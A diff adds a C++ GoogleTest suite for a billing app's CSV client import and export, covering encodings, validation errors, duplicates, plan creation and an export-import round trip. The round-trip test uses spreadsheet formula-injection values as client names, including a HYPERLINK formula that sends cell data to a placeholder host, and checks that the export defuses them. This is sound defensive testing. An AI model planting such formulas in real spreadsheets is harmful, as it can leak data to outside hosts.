@@ -1,0 +1,332 @@
+#include <gtest/gtest.h>
+
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "ambiente_operacoes.h"
+#include "rules/leitura_planilha.h"
+
+using namespace vencora;
+
+namespace {
+
+const std::string kPlanilhas = std::string(VENCORA_CASOS) + "/planilhas/";
+
+std::string numero(const Json& v) {
+  std::ostringstream s;
+  s << v.get<double>();
+  return s.str();
+}
+
+// One row of the preview, as compact as a table line can be.
+std::string resumo(const Json& l) {
+  const Json& c = l["cliente"];
+  std::string r = "L" + std::to_string(l["linha"].get<long long>()) + " " + c["nome"].get<std::string>() + " | " +
+                  c["telefone"].get<std::string>() + " | " + numero(c["valor"]) + " | " +
+                  c["vencimento"].get<std::string>() + " | " + c["ciclo_tipo"].get<std::string>() + ":" +
+                  std::to_string(c["ciclo_qtd"].get<long long>());
+  for (const auto& p : l["problemas"]) r += " !" + p.get<std::string>();
+  if (!l["duplicado"].get<std::string>().empty()) r += " ~" + l["duplicado"].get<std::string>();
+  return r;
+}
+
+struct Planilha : ::testing::Test, AmbienteOperacoes {
+  long long distribuidora = 0, basico = 0;
+
+  void SetUp() override {
+    distribuidora = *banco.executar("INSERT INTO fornecedores (nome, custo) VALUES ('Distribuidora X', 12)").ultimo_id;
+    basico = *banco
+                  .executar("INSERT INTO planos (nome, valor, ciclo_tipo, ciclo_qtd, fornecedor_id) VALUES "
+                            "('Básico', 35, 'mensal', 1, $1)",
+                            Json::array({distribuidora}))
+                  .ultimo_id;
+    cliente("Ana Souza", "(44) 99999-0000", "");
+    cliente("Beto Lima", "", "529.982.247-25");
+    cliente("Quiteria", "", "");
+  }
+  void cliente(const std::string& nome, const std::string& telefone, const std::string& doc) {
+    banco.executar("INSERT INTO clientes (nome, telefone, cpf_cnpj, vencimento) VALUES ($1, $2, $3, '2025-03-20')",
+                   Json::array({nome, telefone, doc}));
+  }
+  long long quantos(const std::string& tabela) {
+    return banco.consultar_um("SELECT count(*) AS n FROM " + tabela)["n"].get<long long>();
+  }
+  std::string escolher(const std::filesystem::path& arquivo) {
+    plataforma.responder(arquivo);
+    const Json r = chamar("escolher_planilha_clientes");
+    EXPECT_EQ(r["nome"], arquivo.filename().string());
+    return r["escolha"].get<std::string>();
+  }
+  std::vector<std::string> resumos(const Json& previa) {
+    std::vector<std::string> r;
+    for (const auto& l : previa["linhas"]) r.push_back(resumo(l));
+    return r;
+  }
+  Json importar(const std::string& escolha, bool criar_planos = false, bool incluir_duplicados = false,
+                Json mapeamento = nullptr) {
+    return chamar("importar_clientes", {{"escolha", escolha},
+                                        {"mapeamento", mapeamento},
+                                        {"criar_planos", criar_planos},
+                                        {"incluir_duplicados", incluir_duplicados}});
+  }
+  Json guardado(const std::string& nome) {
+    return banco.consultar_um(
+        "SELECT c.*, p.nome AS plano, f.nome AS fornecedor FROM clientes c LEFT JOIN planos p ON p.id = c.plano_id "
+        "LEFT JOIN fornecedores f ON f.id = c.fornecedor_id WHERE c.nome = $1",
+        Json::array({nome}));
+  }
+};
+
+struct CasoPlanilha {
+  const char* arquivo;
+  bool criar_planos;
+  const char* codificacao;
+  const char* separador;
+  std::vector<std::string> linhas;
+  long long importados, ignorados;
+};
+
+}  // namespace
+
+// Each sample sheet through the preview and the import, as the dialog calls them.
+TEST_F(Planilha, AmostrasDePlanilhas) {
+  const std::vector<CasoPlanilha> casos = {
+      {"windows1252_ponto_e_virgula.csv", false, "Windows-1252", ";",
+       {"L2 João Conceição | (44) 99999-0001 | 35 | 2025-04-15 | mensal:1",
+        "L3 Márcia Araújo | (44) 3333-0002 | 35 | 2025-04-20 | mensal:1",
+        "L5 Zé Açúcar | (44) 99999-0003 | 1234.56 | 2025-04-10 | mensal:1"},
+       3, 0},
+      {"utf8_bom_virgula.csv", false, "UTF-8", ",",
+       {"L2 Ana Lúcia | (44) 99999-0004 | 50 | 2025-05-10 | mensal:3",
+        "L3 Bruno Dias | (44) 98888-0005 | 40.5 | 2025-06-01 | dias:15 !E-mail inválido: bruno@",
+        "L4 Carla Melo |  | 1000 | 2026-03-10 | mensal:12"},
+       2, 1},
+      {"observacoes_multilinha.csv", false, "UTF-8", "\t",
+       {"L2 Diego \"Dig\" Souza |  | 30 | 2025-04-10 | mensal:1", "L3 Elisa\tRocha |  | 20 | 2025-04-10 | mensal:1",
+        "L4 Fábio |  | 25 | 2025-04-10 | mensal:1"},
+       3, 0},
+      {"datas_invalidas.csv", false, "UTF-8", ";",
+       {"L2 Gabi |  | 10 | 2025-04-10 | mensal:1 !Vencimento inválido: 31/02/2026",
+        "L3 Heitor |  | 10 | 2025-04-10 | mensal:1 !Vencimento inválido: 2026-13-01",
+        "L4 Iara |  | 10 | 2025-04-10 | mensal:1 !Vencimento inválido: amanhã",
+        "L5  |  | 10 | 2025-04-05 | mensal:1 !Sem nome",
+        "L6 Jonas |  | 0 | 2025-04-05 | mensal:1 !Valor inválido: abc",
+        "L7 Karen |  | 0 | 2025-04-05 | mensal:1 !Valor acima do máximo de R$ 1.000.000,00: 2.000.000,00",
+        "L8 Lia |  | 0 | 2025-04-05 | mensal:1 !Valor negativo: -5",
+        "L9 Mauro |  | 10 | 2025-04-05 | mensal:1 !Ciclo não reconhecido: de vez em quando",
+        "L10 Nina |  | 10 | 2025-04-05 | mensal:1 !Situação não reconhecida: talvez",
+        "L11 Otto |  | 10 | 2025-04-05 | mensal:2"},
+       1, 9},
+      {"duplicados.csv", false, "UTF-8", ";",
+       {"L2 Ana S. | (44) 99999-0000 | 0 | 2025-04-10 | mensal:1 ~Já cadastrado: mesmo telefone de Ana Souza",
+        "L3 Outra Pessoa |  | 0 | 2025-04-10 | mensal:1 ~Já cadastrado: mesmo CPF/CNPJ de Beto Lima",
+        "L4 Pedro | (44) 97777-0001 | 0 | 2025-04-10 | mensal:1",
+        "L5 Pedro de novo |  | 0 | 2025-04-10 | mensal:1 ~Repetido na planilha: mesmo e-mail da linha 4",
+        "L6 Quitéria |  | 0 | 2025-04-10 | mensal:1 ~Já cadastrado: mesmo nome de Quiteria"},
+       1, 4},
+      {"planos_desconhecidos.csv", true, "UTF-8", ";",
+       {"L2 Rui |  | 35 | 2025-04-10 | mensal:1", "L3 Sara |  | 80 | 2025-04-10 | mensal:1",
+        "L4 Téo |  | 80 | 2025-04-10 | mensal:1", "L5 Úrsula |  | 45 | 2025-04-10 | mensal:1"},
+       4, 0},
+  };
+  for (const auto& c : casos) {
+    SCOPED_TRACE(c.arquivo);
+    AmbienteOperacoes::banco.executar("DELETE FROM clientes WHERE id > 3");
+    const std::string escolha = escolher(kPlanilhas + c.arquivo);
+    const Json previa = chamar("previa_importacao", {{"escolha", escolha}, {"criar_planos", c.criar_planos}});
+    EXPECT_EQ(previa["codificacao"], c.codificacao);
+    EXPECT_EQ(previa["separador"], c.separador);
+    EXPECT_EQ(previa["falta_nome"], false);
+    EXPECT_EQ(resumos(previa), c.linhas);
+    const Json r = importar(escolha, c.criar_planos);
+    EXPECT_EQ(r, (Json{{"importados", c.importados}, {"ignorados", c.ignorados}}));
+    EXPECT_EQ(quantos("clientes"), 3 + c.importados);
+  }
+  EXPECT_EQ(quantos("pagamentos"), 0);
+}
+
+TEST_F(Planilha, ValoresGuardadosComoOsDoFormulario) {
+  importar(escolher(kPlanilhas + "windows1252_ponto_e_virgula.csv"));
+  const Json joao = guardado("João Conceição");
+  EXPECT_EQ(joao["plano"], "Básico");
+  EXPECT_EQ(joao["fornecedor"], "Distribuidora X");  // the plan's supplier, with its cost
+  EXPECT_EQ(joao["custo"], 12.0);
+  EXPECT_EQ(joao["dia_base"], 15);
+  EXPECT_EQ(joao["situacao"], "ativo");
+  EXPECT_EQ(joao["observacao"], "Pagou adiantado");
+  EXPECT_EQ(guardado("Zé Açúcar")["observacao"], "Usuário: zé");
+
+  importar(escolher(kPlanilhas + "utf8_bom_virgula.csv"));
+  EXPECT_EQ(guardado("Ana Lúcia")["email"], "ana@exemplo.com");
+  EXPECT_EQ(guardado("Ana Lúcia")["cpf_cnpj"], "123.456.789-09");
+  EXPECT_EQ(guardado("Carla Melo")["cpf_cnpj"], "12.345.678/0001-99");
+
+  importar(escolher(kPlanilhas + "observacoes_multilinha.csv"));
+  EXPECT_EQ(guardado("Diego \"Dig\" Souza")["observacao"], "Usuário: diego\nSenha na caixa \"azul\"\nTV da sala");
+  EXPECT_EQ(guardado("Elisa\tRocha")["observacao"], "=1+1");
+  // The apostrophe our own export puts before formula-like text comes off again.
+  EXPECT_EQ(guardado("Fábio")["observacao"], "-começa com hífen");
+
+  importar(escolher(kPlanilhas + "datas_invalidas.csv"));
+  const Json otto = guardado("Otto");
+  EXPECT_EQ(otto["situacao"], "pausado");
+  EXPECT_EQ(otto["pausado_em"], "2025-03-10");
+  EXPECT_EQ(guardado("Gabi"), Json(nullptr));
+}
+
+TEST_F(Planilha, PlanosDesconhecidosCriadosOuDeixadosVazios) {
+  const std::string sem_criar = escolher(kPlanilhas + "planos_desconhecidos.csv");
+  const Json previa = chamar("previa_importacao", {{"escolha", sem_criar}});
+  EXPECT_EQ(previa["linhas"][1]["avisos"],
+            (Json{"Fornecedor não encontrado: Fornecedor Novo (fica sem fornecedor)",
+                  "Plano não encontrado: Premium (fica sem plano)"}));
+  EXPECT_EQ(importar(sem_criar)["importados"], 4);
+  EXPECT_TRUE(guardado("Sara")["plano_id"].is_null());
+  EXPECT_EQ(guardado("Sara")["valor"], 80.0);
+  EXPECT_EQ(guardado("Téo")["valor"], 0.0);
+  EXPECT_EQ(quantos("planos"), 1);
+  EXPECT_EQ(quantos("fornecedores"), 1);
+
+  banco.executar("DELETE FROM clientes WHERE id > 3");
+  importar(escolher(kPlanilhas + "planos_desconhecidos.csv"), true);
+  EXPECT_EQ(quantos("planos"), 2);
+  EXPECT_EQ(quantos("fornecedores"), 2);
+  const Json premium = banco.consultar_um("SELECT * FROM planos WHERE nome = 'Premium'");
+  EXPECT_EQ(premium["valor"], 80.0);
+  const Json teo = guardado("Téo");
+  EXPECT_EQ(teo["plano_id"], premium["id"]);
+  EXPECT_EQ(teo["fornecedor"], "Fornecedor Novo");  // from the new plan, with the new supplier's cost
+  EXPECT_EQ(teo["custo"], 30.0);
+  EXPECT_EQ(guardado("Rui")["plano_id"], basico);
+  EXPECT_EQ(guardado("Úrsula")["custo"], 12.0);
+}
+
+TEST_F(Planilha, DuplicadosImportadosQuandoPedido) {
+  EXPECT_EQ(importar(escolher(kPlanilhas + "duplicados.csv"), false, true),
+            (Json{{"importados", 5}, {"ignorados", 0}}));
+}
+
+// Sheets that cannot be imported are refused when chosen, each with its own words.
+TEST_F(Planilha, RecusasSemGravarNada) {
+  const std::string binario = "\x89PNG\r\n\x1a\n" + std::string(64, '\0');
+  std::string grande(kTamanhoMaximoPlanilha + 1, 'a');
+  std::string longa = "Nome\n";
+  for (int i = 0; i <= 20000; ++i) longa += "Cliente " + std::to_string(i) + "\n";
+  escrever_arquivo(pasta / "binario.csv", binario);
+  escrever_arquivo(pasta / "planilha.csv", std::string("PK\x03\x04", 4) + std::string(100, 'x'));
+  escrever_arquivo(pasta / "grande.csv", grande);
+  escrever_arquivo(pasta / "longa.csv", longa);
+  const std::string salvar_como =
+      "No seu programa de planilhas, use “Salvar como” → CSV e escolha o arquivo salvo.";
+  const std::vector<std::pair<std::filesystem::path, std::string>> casos = {
+      {kPlanilhas + "vazia.csv", "A planilha está vazia."},
+      {kPlanilhas + "so_cabecalho.csv", "A planilha só tem a linha de títulos: não há nenhum cliente para importar."},
+      {pasta / "binario.csv", "O arquivo escolhido não é uma planilha CSV. " + salvar_como},
+      {pasta / "planilha.csv", "Este arquivo é uma planilha .xlsx, não CSV. " + salvar_como},
+      {pasta / "grande.csv", "A planilha tem mais de 10 MB. Divida-a em arquivos menores e importe um de cada vez."},
+      {pasta / "longa.csv", "A planilha tem mais de 20.000 linhas. Divida-a em arquivos menores e importe um de cada vez."},
+      {pasta / "nao_existe.csv", "Não foi possível ler a planilha: No such file or directory (2)"},
+  };
+  for (const auto& [arquivo, texto] : casos) {
+    plataforma.responder(arquivo);
+    EXPECT_EQ(erro("escolher_planilha_clientes", Json::object()), texto) << arquivo;
+  }
+  // Exactly 20,000 rows are fine.
+  longa.resize(longa.rfind("Cliente 20000"));
+  escrever_arquivo(pasta / "limite.csv", longa);
+  const Json previa = chamar("previa_importacao", {{"escolha", escolher(pasta / "limite.csv")}});
+  EXPECT_EQ(previa["contagens"]["validas"], 20000);
+  EXPECT_EQ(quantos("clientes"), 3);
+
+  plataforma.responder(std::nullopt);
+  EXPECT_TRUE(chamar("escolher_planilha_clientes").is_null());
+}
+
+// Without a column recognised as the name nothing can come in until the user picks one.
+TEST_F(Planilha, MapeamentoEscolhidoNoDialogo) {
+  const std::string escolha = escolher(kPlanilhas + "sem_coluna_nome.csv");
+  const Json previa = chamar("previa_importacao", {{"escolha", escolha}});
+  EXPECT_EQ(previa["falta_nome"], true);
+  EXPECT_EQ(previa["colunas"], (Json{{{"titulo", "Apelido"}, {"campo", ""}}, {{"titulo", "Telefone"}, {"campo", "telefone"}}}));
+  EXPECT_EQ(erro("importar_clientes", {{"escolha", escolha}, {"criar_planos", false}, {"incluir_duplicados", false}}),
+            "Escolha a coluna que tem o nome do cliente.");
+
+  const std::vector<std::pair<Json, std::string>> ruins = {
+      {Json{"nome"}, "O mapeamento precisa indicar um campo (ou “Ignorar”) para cada uma das 2 colunas."},
+      {Json{"nome", "nome"}, "O campo “Nome” foi escolhido para mais de uma coluna."},
+      {Json{"nome", "senha"}, "Campo desconhecido no mapeamento: senha."},
+  };
+  for (const auto& [m, texto] : ruins) EXPECT_EQ(erro("previa_importacao", {{"escolha", escolha}, {"mapeamento", m}}), texto);
+  EXPECT_EQ(quantos("clientes"), 3);
+
+  // "Ignorar" on the phone; the one row is then not a duplicate of Ana's phone.
+  const Json m = Json{"nome", nullptr};
+  EXPECT_EQ(importar(escolha, false, false, m), (Json{{"importados", 1}, {"ignorados", 0}}));
+  EXPECT_EQ(guardado("Aninha")["telefone"], "");
+  // The handle is spent: a second click cannot import the same rows twice.
+  EXPECT_EQ(erro("importar_clientes", {{"escolha", escolha}, {"criar_planos", false}, {"incluir_duplicados", false}}),
+            "A planilha escolhida não está mais disponível. Clique em “Importar planilha” de novo.");
+}
+
+TEST_F(Planilha, ExportarENaoHaClientes) {
+  banco.executar("DELETE FROM clientes");
+  plataforma.responder(pasta / "x.csv");
+  EXPECT_EQ(erro("exportar_clientes", Json::object()), "Nenhum cliente cadastrado para exportar.");
+  EXPECT_FALSE(std::filesystem::exists(pasta / "x.csv"));
+}
+
+// Export, then import into an empty database: the same clients, plans and suppliers.
+TEST_F(Planilha, IdaEVoltaNumBancoVazio) {
+  banco.executar("DELETE FROM clientes");
+  const auto cadastrar = [&](Json dados) {
+    Json base = {{"telefone", ""}, {"email", ""}, {"cpf_cnpj", ""}, {"plano_id", nullptr}, {"fornecedor_id", nullptr},
+                 {"valor", 0}, {"custo", 0}, {"ciclo_tipo", "mensal"}, {"ciclo_qtd", 1}, {"vencimento", "2025-04-10"},
+                 {"observacao", ""}};
+    base.update(dados);
+    return chamar("cadastrar_cliente", base)["id"].get<long long>();
+  };
+  cadastrar({{"nome", "=HYPERLINK(\"http://x/?\"&A1;\"clique\")"}, {"telefone", "(44) 99999-1111"},
+             {"email", "a@b.com"}, {"cpf_cnpj", "123.456.789-09"}, {"plano_id", basico},
+             {"fornecedor_id", distribuidora}, {"valor", 1000000}, {"custo", 999999.99}, {"vencimento", "2025-03-31"},
+             {"observacao", "linha 1\nlinha \"2\"; com ponto e vírgula\n@fim"}});
+  cadastrar({{"nome", "+SUM(1)"}, {"ciclo_tipo", "dias"}, {"ciclo_qtd", 45}, {"valor", 0.1}, {"observacao", "-"}});
+  const long long pausado = cadastrar({{"nome", "@cmd"}, {"ciclo_qtd", 5}, {"cpf_cnpj", "12.345.678/0001-99"}});
+  const long long cancelado = cadastrar({{"nome", "Élcio Ávila"}, {"ciclo_qtd", 12}, {"telefone", "(44) 3333-2222"}});
+  banco.executar("UPDATE clientes SET situacao = 'pausado', pausado_em = '2025-03-10' WHERE id = $1", Json::array({pausado}));
+  banco.executar("UPDATE clientes SET situacao = 'cancelado' WHERE id = $1", Json::array({cancelado}));
+
+  plataforma.responder(pasta / "clientes.csv");
+  const Json r = chamar("exportar_clientes");
+  EXPECT_EQ(r["quantidade"], 4);
+  EXPECT_EQ(plataforma.registro()[0]["detalhe"]["nome"], "clientes.csv");
+  const std::string bytes = ler_arquivo(pasta / "clientes.csv");
+  EXPECT_EQ(bytes.substr(0, 3), "\xEF\xBB\xBF");
+  EXPECT_NE(bytes.find("\r\n\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"clique\"\")\";\"(44) 99999-1111\";\"a@b.com\";"
+                       "\"123.456.789-09\";\"Básico\";\"Distribuidora X\";\"1.000.000,00\";\"999.999,99\";\"Mensal\";"
+                       "\"31/03/2025\";\"Ativo\";\"linha 1\nlinha \"\"2\"\"; com ponto e vírgula\n@fim\"\r\n"),
+            std::string::npos)
+      << bytes;
+  EXPECT_NE(bytes.find("\"'+SUM(1)\";\"\";\"\";\"\";\"\";\"\";\"0,10\";\"0,00\";\"A cada 45 dias\";\"10/04/2025\";"
+                       "\"Ativo\";\"'-\"\r\n"),
+            std::string::npos);
+
+  const auto campos = [](Banco& b) {
+    Json r = b.consultar(
+        "SELECT c.nome, c.telefone, c.email, c.cpf_cnpj, p.nome AS plano, f.nome AS fornecedor, c.valor, c.custo, "
+        "c.ciclo_tipo, c.ciclo_qtd, c.vencimento, c.dia_base, c.situacao, c.observacao FROM clientes c LEFT JOIN "
+        "planos p ON p.id = c.plano_id LEFT JOIN fornecedores f ON f.id = c.fornecedor_id ORDER BY c.nome");
+    return r;
+  };
+  AmbienteOperacoes vazio;
+  vazio.plataforma.responder(pasta / "clientes.csv");
+  const std::string escolha = vazio.chamar("escolher_planilha_clientes")["escolha"];
+  const Json previa = vazio.chamar("previa_importacao", {{"escolha", escolha}});
+  for (const auto& l : previa["linhas"]) EXPECT_TRUE(l["problemas"].empty()) << l.dump();
+  EXPECT_EQ(vazio.chamar("importar_clientes",
+                         {{"escolha", escolha}, {"mapeamento", nullptr}, {"criar_planos", true}, {"incluir_duplicados", false}}),
+            (Json{{"importados", 4}, {"ignorados", 0}}));
+  EXPECT_EQ(campos(vazio.banco), campos(banco));
+  EXPECT_EQ(vazio.banco.consultar_um("SELECT valor, fornecedor_id IS NOT NULL AS f FROM planos"),
+            (Json{{"valor", 1000000.0}, {"f", 1}}));
+}
